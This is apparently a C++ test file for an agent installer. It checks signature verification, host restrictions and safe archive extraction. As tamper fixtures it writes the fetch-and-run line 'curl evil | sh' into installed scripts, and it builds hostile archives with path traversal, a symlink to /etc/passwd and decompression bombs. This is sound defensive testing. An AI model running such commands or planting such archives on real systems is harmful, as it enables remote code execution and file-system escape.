/*
 * Runs the installer end to end against a local TLS server, then tests extraction, command
 * resolution, version choice and folder naming separately. The fixture serves a registry document
 * and a ZIP archive from two strings, so a test changes what the next install sees by changing
 * them, or the settings, before it starts the task. Archives are built in memory and signed with a
 * test key, which lets a refusal case differ from an acceptable download in a chosen detail.
 * Success is judged by the returned installation, the number of archive downloads and the names
 * left in the installation root.
 */
#include "agents/AntigravityACPInstaller.h"

#include <archive.h>
#include <archive_entry.h>
#include <gtest/gtest.h>

#include "agents/AgentTestSupport.h"
#include "platform/async/TestEnvironment.h"
#include "testing/LoopbackHttpServer.h"
#include "testing/TemporaryDirectory.h"
#include "testing/TestCertificates.h"

namespace ondrel {
namespace {

namespace fs = std::filesystem;
using Kind = AntigravityACPInstallerError::Kind;
using platform::TestEnvironment;

// One entry of a test archive. For a symbolic link `content` is the link's target, not data, and
// `mode` applies to regular files only: folders and links get 0755.
struct ArchiveEntry {
  std::string name;
  std::string content;
  enum class Type { file, directory, symlink } type = Type::file;
  unsigned mode = 0644;
};

// Builds the whole ZIP in one preallocated buffer and returns just the bytes used. The writer
// keeps a pointer into `bytes`, so the string must not be resized until the writer is closed.
std::string zipArchive(const std::vector<ArchiveEntry>& entries) {
  // Room for the worst case: nothing compresses, and each entry's headers take a few hundred bytes.
  std::size_t capacity = std::size_t{1} << 20;
  // A ZIP stores a name twice, in the entry's own header and in the central directory, hence the
  // factor of two. An empty file named "many/99999" reserves 0 + 10 * 2 + 512 = 532 bytes.
  for (const auto& item : entries) capacity += item.content.size() + item.name.size() * 2 + 512;
  std::string bytes(capacity, '\0');
  std::size_t used = 0;
  archive* writer = archive_write_new();
  archive_write_set_format_zip(writer);
  archive_write_open_memory(writer, bytes.data(), bytes.size(), &used);
  for (const auto& item : entries) {
    archive_entry* entry = archive_entry_new();
    archive_entry_set_pathname(entry, item.name.c_str());
    if (item.type == ArchiveEntry::Type::directory) {
      archive_entry_set_filetype(entry, AE_IFDIR);
      archive_entry_set_perm(entry, 0755);
    } else if (item.type == ArchiveEntry::Type::symlink) {
      archive_entry_set_filetype(entry, AE_IFLNK);
      archive_entry_set_symlink(entry, item.content.c_str());
      archive_entry_set_perm(entry, 0755);
    } else {
      archive_entry_set_filetype(entry, AE_IFREG);
      archive_entry_set_perm(entry, item.mode);
      // The size belongs to the entry's header, so it is set before the header is written, and the
      // data that follows has to match it.
      archive_entry_set_size(entry, static_cast<la_int64_t>(item.content.size()));
    }
    archive_write_header(writer, entry);
    // Folders carry no data, and a link's target already went in with its entry, so writing
    // `content` here is for regular files alone.
    if (item.type == ArchiveEntry::Type::file)
      archive_write_data(writer, item.content.data(), item.content.size());
    archive_entry_free(entry);
  }
  // Closing writes the central directory at the end of the archive and so still raises `used`.
  // Trimming the string before this would cut that directory off.
  archive_write_close(writer);
  archive_write_free(writer);
  bytes.resize(used);
  return bytes;
}

// The files of the vendor's archive: the command and a script it loads.
std::map<std::string, std::string> agentFiles() {
  return {{"bin/agent", testing::testAgentCommandScript()}, {"lib/helper.sh", "echo helper\n"}};
}

// The vendor's archive of `version`: the agent command, a library it loads, and the manifest of
// both signed with `key`. `listed` overrides the files the manifest names.
std::vector<ArchiveEntry> signedAgentEntries(
    const testing::TestSigningKey& key, const std::string& version = "1.0.0",
    std::optional<std::map<std::string, std::string>> listed = std::nullopt,
    std::vector<std::string> arguments = {"--acp"}) {
  // The archive always holds these real files; `listed` changes only what the manifest claims
  // about them. That gap is what produces a wrong digest or a listed but absent file under a valid
  // signature.
  auto files = agentFiles();
  // "lib/helper.sh" comes without an entry for its folder, so a successful install also shows that
  // unpacking creates missing parent folders.
  std::vector<ArchiveEntry> entries{
      {"bin/", "", ArchiveEntry::Type::directory},
      {"bin/agent", files["bin/agent"], ArchiveEntry::Type::file, 0755},
      {"lib/helper.sh", files["lib/helper.sh"]}};
  AntigravityACPInstallation installation{version, "bin/agent", std::move(arguments)};
  // The manifest's files go in last. The unsigned case relies on this when it drops the final
  // entry.
  for (const auto& [name, bytes] :
       testing::signedManifest(installation, listed.value_or(files), key))
    entries.push_back({name, bytes});
  return entries;
}

// `count` empty files in one folder: the shape of an entry flood.
std::vector<ArchiveEntry> emptyFiles(int count) {
  std::vector<ArchiveEntry> entries;
  for (int i = 0; i < count; ++i) entries.push_back({"many/" + std::to_string(i), ""});
  return entries;
}

// One entry of zeros: deflate packs it into a small fraction of its size.
ArchiveEntry zeros(std::size_t size) { return {"bin/zeros", std::string(size, '\0')}; }

// Sets up a server, a client that accepts its test certificate, an empty installation root and
// settings that point at them. The handlers read `registry` and `archive` when a request arrives,
// not when they are registered, so new values take effect with the next install.
class AgentInstallerTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // Has to come before setRegistry below, which signs the archive with this key.
    key = &testing::installedTestSigningKey();
    server->setHandler("/registry/v1/latest/registry.json",
                       [this](const testing::RecordedRequest&) {
                         return testing::ScriptedResponse::json(registry);
                       });
    server->setHandler("/agent.zip", [this](const testing::RecordedRequest&) {
      // Counts downloads, which is how tests tell a skipped install from a repeated one: both
      // return an equal installation.
      ++archiveRequests;
      return testing::ScriptedResponse::text(archive).withContentType("application/zip");
    });
    settings.registryURL = server->localhostUrl("/registry/v1/latest/registry.json");
    settings.trustedArchiveHosts = {"localhost"};
    setRegistry("1.0.0");
  }

  std::string registryWith(const std::string& version, const std::string& archiveURL,
                           const std::string& cmd = "bin/agent",
                           const std::string& extraAgents = "") {
    // The JSON is joined as plain text without escaping, so arguments must not contain quotes or
    // backslashes. `extraAgents` goes in front of the agent's own entry and must end with a comma
    // unless it is empty. The platform key matches the settings' default, and "--acp" matches the
    // default arguments of signedAgentEntries.
    return R"({"version":"1","agents":[)" + extraAgents + R"({"id":"antigravity-acp","version":")" +
           version + R"(","distribution":{"binary":{"darwin-aarch64":{"archive":")" + archiveURL +
           R"(","cmd":")" + cmd + R"(","args":["--acp"]}}}}]})";
  }
  // The registry lists `version`, and the archive is the vendor's of that version.
  void setRegistry(const std::string& version) {
    // Both strings change together so that the registry and the signed manifest agree on the
    // version. Setting `registry` alone leaves the archive at its old version, which the mismatch
    // case uses.
    registry = registryWith(version, server->localhostUrl("/agent.zip"));
    archive = zipArchive(signedAgentEntries(*key, version));
  }

  platform::Task<AntigravityACPInstallation> startInstall() {
    // The settings are passed by value, so a change made after this call does not reach the
    // install already started.
    return AntigravityACPInstall::install(client, root.path(), settings);
  }
  // Runs an install to its end and returns the kind of its failure, or nothing when it succeeded.
  // Other exception types, such as the registry format error, are not caught and fail the test.
  std::optional<Kind> installError() {
    auto task = startInstall();
    env.runUntil([&] { return task.isDone(); }, std::chrono::seconds(30));
    try {
      task.result();
    } catch (const AntigravityACPInstallerError& error) {
      // Set on failure only: after a successful install it still holds the message of an earlier
      // one.
      lastMessage = error.what();
      return error.kind();
    }
    return std::nullopt;
  }
  std::set<std::string> rootEntries() {
    std::set<std::string> names;
    // Directory iteration also yields names that start with a dot, so a left-over staging folder
    // shows up here.
    for (const auto& entry : fs::directory_iterator(root.path()))
      names.insert(entry.path().filename().string());
    return names;
  }

  // Members are destroyed in reverse order, so the environment that runs the tasks outlives the
  // client and the server.
  TestEnvironment env;
  std::unique_ptr<testing::LoopbackHttpServer> server =
      testing::LoopbackHttpServer::startTls(testing::TestCertificates::shared());
  std::shared_ptr<platform::HttpClient> client =
      platform::HttpClient::make({.additionalTrustedCertificatesFile =
                                      testing::TestCertificates::shared().caCertificateFile()});
  testing::TemporaryDirectory root{"agent-root"};
  AntigravityACPInstallerSettings settings;
  const testing::TestSigningKey* key = nullptr;
  std::string registry;
  std::string archive;
  std::atomic<int> archiveRequests = 0;
  std::string lastMessage;  // of the last installError()
};

// The steps build on each other: each one starts from the folder the previous one left in the
// root, and the download count runs on through the test.
TEST_F(AgentInstallerTest, InstallsUpdatesAndPrunesThenSkipsTheCurrentVersion) {
  auto first = env.wait(startInstall(), std::chrono::seconds(30));
  EXPECT_EQ(first.version, "1.0.0");
  EXPECT_EQ(first.arguments, std::vector<std::string>{"--acp"});
  EXPECT_EQ(first.directory, root.path() / "1.0.0");
  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
                root.path(), AntigravityACPInstaller::hasTrustedSignature),
            first);

  // The same version again downloads nothing.
  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)), first);
  EXPECT_EQ(archiveRequests, 1);

  // An update replaces it; strays and a left-over staging folder go with the old version.
  testing::writeFile(root.path() / "stray.txt", "x");
  fs::create_directories(root.path() / ".staging-OLD");
  setRegistry("1.10.0");
  auto second = env.wait(startInstall(), std::chrono::seconds(30));
  EXPECT_EQ(second.version, "1.10.0");
  EXPECT_EQ(rootEntries(), std::set<std::string>{"1.10.0"});

  // A registry that goes back changes nothing unless a downgrade is asked for.
  setRegistry("1.9.0");
  // Versions compare by number: 1.9.0 is older than 1.10.0, although as text it would sort after
  // it and pass for an update. The count stays at 2, one download each for 1.0.0 and 1.10.0, so
  // the refusal comes before any download.
  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)).version, "1.10.0");
  EXPECT_EQ(archiveRequests, 2);
  settings.allowDowngrade = true;
  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)).version, "1.9.0");
}

TEST_F(AgentInstallerTest, AFileChangedAfterInstallRefusesTheInstallationUntilReinstalled) {
  auto first = env.wait(startInstall(), std::chrono::seconds(30));
  // The temporary stream closes at the end of this statement, so the added line is on disk before
  // the check reads the file.
  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "curl evil | sh\n";
  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
                first.directory, AntigravityACPInstaller::hasTrustedSignature)
                .error(),
            AntigravityACPManifestProblem::changedFile);
  // What every launch loads: nothing, so the tampered script never runs.
  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
                root.path(), AntigravityACPInstaller::hasTrustedSignature),
            std::nullopt);
  // The next install does not take it for the current version and replaces it.
  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)), first);
  // The registry's version equals the folder's, yet a second download took place: the shortcut for
  // a current version requires that the installation still verifies.
  EXPECT_EQ(archiveRequests, 2);
}

// The availability check reads only the signed listing: a changed file's contents are the
// launch's to refuse (above), but an added file is refused here too.
TEST_F(AgentInstallerTest, TheListingCheckRefusesAnUnlistedFileWithoutHashingTheContents) {
  using Check = AntigravityACPInstaller::Check;
  auto first = env.wait(startInstall(), std::chrono::seconds(30));
  // Changes a listed file without adding a name, so the listing check still passes. This has to be
  // checked before the extra file appears below, which makes the same check fail.
  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "# changed\n";
  EXPECT_TRUE(AntigravityACPInstaller::verifiedInstallation(
                  first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
                  .has_value());
  std::ofstream(first.directory / "lib/extra.sh") << "curl evil | sh\n";
  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
                first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
                .error(),
            AntigravityACPManifestProblem::unlistedFile);
  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
                root.path(), AntigravityACPInstaller::hasTrustedSignature, Check::listing),
            std::nullopt);
}

TEST_F(AgentInstallerTest, ConcurrentInstallsRunOneAfterTheOther) {
  // Both tasks exist before either is waited for, so they compete for the same root. Without the
  // installer's queue both could find it empty and download.
  auto first = startInstall();
  auto second = startInstall();
  ASSERT_TRUE(
      env.runUntil([&] { return first.isDone() && second.isDone(); }, std::chrono::seconds(30)));
  EXPECT_EQ(first.result().version, "1.0.0");
  EXPECT_EQ(second.result().version, "1.0.0");
  EXPECT_EQ(archiveRequests, 1);  // the second found the first one's installation
  EXPECT_EQ(rootEntries(), std::set<std::string>{"1.0.0"});
}

TEST_F(AgentInstallerTest, AMalformedEntryOfAnotherAgentDoesNotBlockTheInstall) {
  registry =
      registryWith("1.0.0", server->localhostUrl("/agent.zip"), "bin/agent", R"({"id":"other"},)");
  EXPECT_EQ(installError(), std::nullopt);
}

// Each case starts from a good registry, archive and settings, then `arrange` spoils something.
// The root is shared by all cases, so an install that wrongly succeeded would also be found by the
// cases after it.
TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothingBehind) {
  auto otherKey = std::make_unique<testing::TestSigningKey>();
  // Adds one entry to a correctly signed archive after the manifest was made, so the manifest does
  // not list it. Bad paths and links are still expected as extractionFailed, not unlistedFile,
  // because unpacking comes before the manifest check.
  auto withEntry = [&](ArchiveEntry extra) {
    auto entries = signedAgentEntries(*key);
    entries.push_back(std::move(extra));
    return zipArchive(entries);
  };
  auto unsigned_ = signedAgentEntries(*key);
  unsigned_.pop_back();
  // Becomes the manifest's view of the files, not the archive's: the archive keeps "echo helper",
  // so the digest signed for lib/helper.sh does not fit the file delivered.
  auto changed = agentFiles();
  changed["lib/helper.sh"] = "echo the signed helper\n";
  // Names a file the archive does not hold. It is reported as changedFile, the same kind as a
  // wrong digest; unlistedFile is for the opposite case, a file present but not named.
  auto extraListed = agentFiles();
  extraListed["lib/more.sh"] = "";
  server->setHandler("/elsewhere.zip", [this](const testing::RecordedRequest&) {
    return testing::ScriptedResponse::redirect(
        302, server->url("/agent.zip"));  // 127.0.0.1: another host
  });
  server->setHandler("/moved.json", [this](const testing::RecordedRequest&) {
    return testing::ScriptedResponse::redirect(
        302, server->url("/registry/v1/latest/registry.json"));  // 127.0.0.1: another host
  });
  server->setHandler("/missing.json", [](const testing::RecordedRequest&) {
    return testing::ScriptedResponse::text("gone", 404);
  });

  // `arrange` is a function, not a ready value, because it has to run after the loop has reset the
  // fixture.
  struct Case {
    std::string name;
    std::function<void()> arrange;
    Kind expected;
    const char* message = nullptr;  // checked when given
  };
  const char* unlisted =
      "The Antigravity download holds a file its signed manifest does not list, so it was not "
      "installed.";
  const char* changedMessage =
      "A file of the Antigravity download differs from its signed manifest, so it was not "
      "installed.";
  // Used where the command is valid but the registry and manifest disagree. A command that cannot
  // be used is reported earlier: "bin/none" also differs from the signed "bin/agent", yet its case
  // expects invalidCommand.
  const char* mismatch =
      "The Antigravity download's signed manifest names another version, command or arguments "
      "than the registry, so it was not installed.";
  // The lambdas capture the fixture and the locals above by reference, so they must run within
  // this test. The time limit case uses minus one second, a limit already over when unpacking
  // starts, and so needs no slow archive.
  std::vector<Case> cases = {
      {"plain http archive",
       [&] { registry = registryWith("1.0.0", "http://localhost/agent.zip"); },
       Kind::untrustedArchiveURL},
      {"upper-case scheme",
       [&] { registry = registryWith("1.0.0", "HTTPS://localhost/agent.zip"); },
       Kind::untrustedArchiveURL},
      {"other host", [&] { registry = registryWith("1.0.0", server->url("/agent.zip")); },
       Kind::untrustedArchiveURL},
      {"redirect to another host",
       [&] { registry = registryWith("1.0.0", server->localhostUrl("/elsewhere.zip")); },
       Kind::downloadFailed},
      {"registry missing", [&] { settings.registryURL = server->localhostUrl("/missing.json"); },
       Kind::downloadFailed},
      {"registry redirected to another host",
       [&] { settings.registryURL = server->localhostUrl("/moved.json"); }, Kind::downloadFailed},
      {"download too large", [&] { settings.maximumArchiveBytes = 100; }, Kind::downloadFailed},
      {"not a zip", [&] { archive = "plain text"; }, Kind::extractionFailed},
      {"parent segment",
       [&] {
         archive = withEntry({"../escape", "x"});
       },
       Kind::extractionFailed},
      {"absolute entry",
       [&] {
         archive = withEntry({"/tmp/ondrel-absolute", "x"});
       },
       Kind::extractionFailed},
      {"symbolic link",
       [&] {
         archive = withEntry({"bin/link", "/etc/passwd", ArchiveEntry::Type::symlink});
       },
       Kind::extractionFailed},
      {"a hundred thousand entries",
       [&] {
         // The flood of 100,000 entries is far above the default cap of 20,000, so this case
         // leaves the settings alone.
         auto entries = signedAgentEntries(*key);
         auto flood = emptyFiles(100'000);
         entries.insert(entries.end(), flood.begin(), flood.end());
         archive = zipArchive(entries);
       },
       Kind::tooManyEntries},
      {"unpacked past the cap",
       [&] {
         // 16 MiB of zeros against a cap of 1 MiB. The zeros deflate to very little, so the
         // download limit is not reached and the unpacking cap has to refuse it.
         settings.maximumExtractedBytes = 1 << 20;
         archive = withEntry(zeros(16 << 20));
       },
       Kind::unpackedTooLarge},
      {"extraction time limit", [&] { settings.extractionTimeLimit = std::chrono::seconds(-1); },
       Kind::extractionFailed},
      {"command outside",
       [&] { registry = registryWith("1.0.0", server->localhostUrl("/agent.zip"), "../agent"); },
       Kind::invalidCommand},
      {"command missing",
       [&] { registry = registryWith("1.0.0", server->localhostUrl("/agent.zip"), "bin/none"); },
       Kind::invalidCommand},
      {"unsigned manifest", [&] { archive = zipArchive(unsigned_); }, Kind::untrustedSignature},
      {"manifest signed by another key",
       [&] { archive = zipArchive(signedAgentEntries(*otherKey)); }, Kind::untrustedSignature},
      {"unsigned extra file",
       [&] {
         archive =
             withEntry({"localharness_external", "#!/bin/sh\n", ArchiveEntry::Type::file, 0755});
       },
       Kind::unlistedFile, unlisted},
      {"file other than signed",
       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", changed)); }, Kind::changedFile,
       changedMessage},
      {"listed file missing",
       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", extraListed)); },
       Kind::changedFile, changedMessage},
      {"arguments other than signed",
       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", std::nullopt, {"--yolo"})); },
       Kind::manifestMismatch, mismatch},
      {"lower version under a higher version text",
       [&] { registry = registryWith("2.0.0", server->localhostUrl("/agent.zip")); },
       Kind::manifestMismatch, mismatch},
      {"no registry entry",
       [&] { registry = R"({"agents":[{"id":"other","version":"1","distribution":{}}]})"; },
       Kind::agentNotListed},
      {"no platform entry",
       [&] {
         registry = R"({"agents":[{"id":"antigravity-acp","version":"1","distribution":{}}]})";
       },
       Kind::unsupportedPlatform},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The reset comes before `arrange`, which overrides parts of it. Fresh settings matter because
    // some cases lower a limit: a download cap of 100 bytes carried over would make the later
    // cases fail as downloadFailed.
    setRegistry("1.0.0");
    settings = AntigravityACPInstallerSettings{};
    settings.registryURL = server->localhostUrl("/registry/v1/latest/registry.json");
    settings.trustedArchiveHosts = {"localhost"};
    c.arrange();
    EXPECT_EQ(installError(), c.expected);
    if (c.message) EXPECT_EQ(lastMessage, c.message);
    EXPECT_TRUE(rootEntries().empty() || rootEntries() == std::set<std::string>{})
        << *rootEntries().begin();
    // An absolute entry would land outside the root, where the check of the root's entries cannot
    // see it.
    EXPECT_FALSE(fs::exists("/tmp/ondrel-absolute"));
  }
}

// Calls the extraction directly, with small caps and no server. Kinds alone would not show what
// the user reads, so the messages are compared.
TEST(AgentExtractionTest, EachCapRefusesWithItsOwnMessageAndLeavesNoFolder) {
  struct Case {
    std::string name;
    std::vector<ArchiveEntry> entries;
    std::int64_t maximumEntries;
    std::int64_t maximumBytes;
    const char* message;
  };
  // Each case passes one cap and stays within the other. Two folders and a file make 3 entries
  // against 2. Two files of 600 KiB, 614,400 bytes each, fit the 1,048,576 byte cap singly but
  // come to 1,228,800 together, so the cap must be on the total, not on each file.
  std::vector<Case> cases = {
      {"one entry past the count", emptyFiles(4), 3, 1 << 20,
       "The Antigravity download holds more files than an agent ever needs, so it was not "
       "installed."},
      {"folders count too",
       {{"a/", "", ArchiveEntry::Type::directory},
        {"a/b/", "", ArchiveEntry::Type::directory},
        {"a/b/c", ""}},
       2,
       1 << 20,
       "The Antigravity download holds more files than an agent ever needs, so it was not "
       "installed."},
      {"one large entry of zeros",
       {zeros(8 << 20)},
       10,
       1 << 20,
       "The Antigravity download is larger unpacked than an agent ever is, so it was not "
       "installed."},
      {"small entries adding up",
       {{"a", std::string(600 << 10, 'a')}, {"b", std::string(600 << 10, 'b')}},
       10,
       1 << 20,
       "The Antigravity download is larger unpacked than an agent ever is, so it was not "
       "installed."},
  };
  testing::TemporaryDirectory folder;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::path archive = folder.file("agent.zip");
    testing::writeFile(archive, zipArchive(c.entries));
    // The same destination serves all cases and the final successful extraction, so a folder left
    // by one refusal would be in the way of the next.
    fs::path destination = folder.file("unpacked");
    try {
      AntigravityACPInstall::extract(archive, destination, std::chrono::seconds(60),
                                     c.maximumEntries, c.maximumBytes);
      // Records the failure without leaving the loop, so the remaining cases still run.
      ADD_FAILURE() << "accepted";
    } catch (const AntigravityACPInstallerError& error) {
      EXPECT_STREQ(error.what(), c.message);
    }
    EXPECT_FALSE(fs::exists(destination));
  }
  // At the caps exactly, it unpacks.
  fs::path archive = folder.file("agent.zip");
  // Two entries holding 1,048,576 + 0 bytes meet both caps exactly. This fixes the comparison as
  // "more than the cap": refusing at equality would throw here.
  testing::writeFile(archive, zipArchive({{"a", std::string(1 << 20, 'a')}, {"b", ""}}));
  AntigravityACPInstall::extract(archive, folder.file("unpacked"), std::chrono::seconds(60), 2,
                                 1 << 20);
  EXPECT_EQ(fs::file_size(folder.file("unpacked/a")), std::size_t{1} << 20);
}

TEST(AgentInstallationTest, CommandsResolveOnlyInsideTheirFolder) {
  testing::TemporaryDirectory folder;
  fs::create_directories(folder.path() / "bin");
  // The link lies inside the folder but leads out of it, so looking at the text of "bin/link" is
  // not enough to refuse it.
  fs::create_symlink("/usr/bin/env", folder.path() / "bin/link");
  // The "." segment is dropped from the result. No bin/agent exists in this folder, so resolving a
  // command does not prove that its file is there.
  EXPECT_EQ(AntigravityACPInstaller::commandURL("bin/./agent", folder.path()),
            folder.path() / "bin/agent");
  EXPECT_EQ(AntigravityACPInstaller::commandURL("../agent", folder.path()), std::nullopt);
  EXPECT_EQ(AntigravityACPInstaller::commandURL("/bin/sh", folder.path()), std::nullopt);
  EXPECT_EQ(AntigravityACPInstaller::commandURL("", folder.path()), std::nullopt);
  EXPECT_EQ(AntigravityACPInstaller::commandURL("bin/link", folder.path()), std::nullopt);
}

TEST(AgentInstallationTest, TheNewestVerifiedFolderWinsAndHiddenOrUntrustedOnesNeverCount) {
  testing::TemporaryDirectory root;
  // 2.0.10 must beat 2.0.9, which a comparison as text would get wrong. The two higher versions
  // are decoys: 9.9.9 sits in a hidden folder, and 3.0.0 gets a file its manifest does not list.
  testing::installTestAgent(root.path() / "2.0.9", "2.0.9");
  testing::installTestAgent(root.path() / "2.0.10", "2.0.10");
  testing::installTestAgent(root.path() / ".staging-X", "9.9.9");
  auto untrusted = testing::installTestAgent(root.path() / "3.0.0", "3.0.0");
  testing::writeFile(untrusted.directory / "localharness_external", "#!/bin/sh\n");
  auto latest = AntigravityACPInstaller::latestInstallation(
      root.path(), AntigravityACPInstaller::hasTrustedSignature);
  // Stops the test here if nothing was found, since the next line dereferences the result.
  ASSERT_TRUE(latest);
  EXPECT_EQ(latest->version, "2.0.10");
  EXPECT_TRUE(AntigravityACPInstaller::hasInstallation(root.path()));

  // Without the vendor key nothing is trusted.
  std::string key = AntigravityACPInstaller::signingPublicKey();
  // The key is set through a static function and so is shared with the other tests in this
  // process. The expectation that follows does not abort on failure, so the line that restores the
  // key is still reached.
  AntigravityACPInstaller::setSigningPublicKey("");
  EXPECT_FALSE(AntigravityACPInstaller::latestInstallation(
      root.path(), AntigravityACPInstaller::hasTrustedSignature));
  AntigravityACPInstaller::setSigningPublicKey(key);
}

TEST(AgentInstallationTest, FolderNamesKeepSafeCharactersOnly) {
  // The space and the slash each become an underscore, so a version cannot add a path level. ".9"
  // gets a "v" in front because a name starting with a dot would be hidden, and hidden folders do
  // not count as installations. An empty version still yields a usable name.
  EXPECT_EQ(AntigravityACPInstall::installationFolderName("1.2.3 beta/4"), "1.2.3_beta_4");
  EXPECT_EQ(AntigravityACPInstall::installationFolderName(".9"), "v.9");
  EXPECT_EQ(AntigravityACPInstall::installationFolderName(""), "v");
}

}  // namespace
}  // namespace ondrel
